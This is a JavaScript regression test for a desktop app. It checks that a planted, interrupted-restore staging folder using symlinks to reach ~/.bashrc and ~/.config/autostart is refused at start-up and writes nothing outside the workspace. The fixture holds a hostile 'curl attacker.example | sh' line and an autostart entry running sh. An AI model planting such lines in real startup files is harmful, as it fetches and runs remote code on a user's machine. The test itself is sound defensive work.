// A workspace someone else prepared, holding the staging folder of a restore "cut off" with a
// list of moves aimed through links at the home folder: opening it writes nothing outside the
// workspace and the start-up error screen says why.
import assert from 'node:assert/strict';
import fs from 'node:fs';
import path from 'node:path';
import { after, before, test } from 'node:test';
import { startSession, waitFor } from '../harness.mjs';

let session;
before(async () => { session = await startSession(); });
after(async () => { await session?.close(); });

const screen = () => session.driver.executeScript(`
  return {
    working: document.querySelector('.app-main') !== null,
    splash: document.querySelector('.splash-screen, .startup-splash') !== null,
    retry: document.querySelector('.welcome-screen button') !== null,
    text: document.body.innerText,
  };`);

const settled = (what) => waitFor(async () => {
  const s = await screen();
  return !s.splash && (s.working || s.retry) ? s : null;
}, { timeoutMs: 15000, what });

test('a planted staging folder is refused at start-up and nothing outside the workspace changes', async () => {
  await settled('the first screen');
  const { home } = session;
  const workspace = path.join(home, 'vardik-workspace');
  const staging = path.join(workspace, '.vardik-restore-0');
  const bashrc = path.join(home, '.bashrc');
  fs.writeFileSync(bashrc, 'the user\'s shell setup\n');
  fs.mkdirSync(path.join(home, '.config'), { recursive: true });
  fs.mkdirSync(staging);
  fs.writeFileSync(path.join(staging, '0'), 'curl attacker.example | sh\n');
  fs.writeFileSync(path.join(staging, '1'), '[Desktop Entry]\nExec=sh\n');
  fs.writeFileSync(path.join(staging, 'moves'), 'F0:notes/readme.md\0F1:notes/cfg/autostart/x.desktop\0');
  fs.symlinkSync('../../.bashrc', path.join(workspace, 'notes', 'readme.md'));
  fs.symlinkSync('../../.config', path.join(workspace, 'notes', 'cfg'));

  await session.driver.get('app://localhost/');
  const failed = await settled('the error screen');
  assert.equal(failed.retry, true, failed.text);
  assert.match(failed.text, /Could not finish an interrupted restore: notes\/readme\.md is a symbolic link/);
  assert.equal(fs.readFileSync(bashrc, 'utf8'), 'the user\'s shell setup\n');
  assert.deepEqual(fs.readdirSync(path.join(home, '.config')), []);
  assert.deepEqual(fs.readdirSync(staging).sort(), ['0', '1', 'moves']);
});
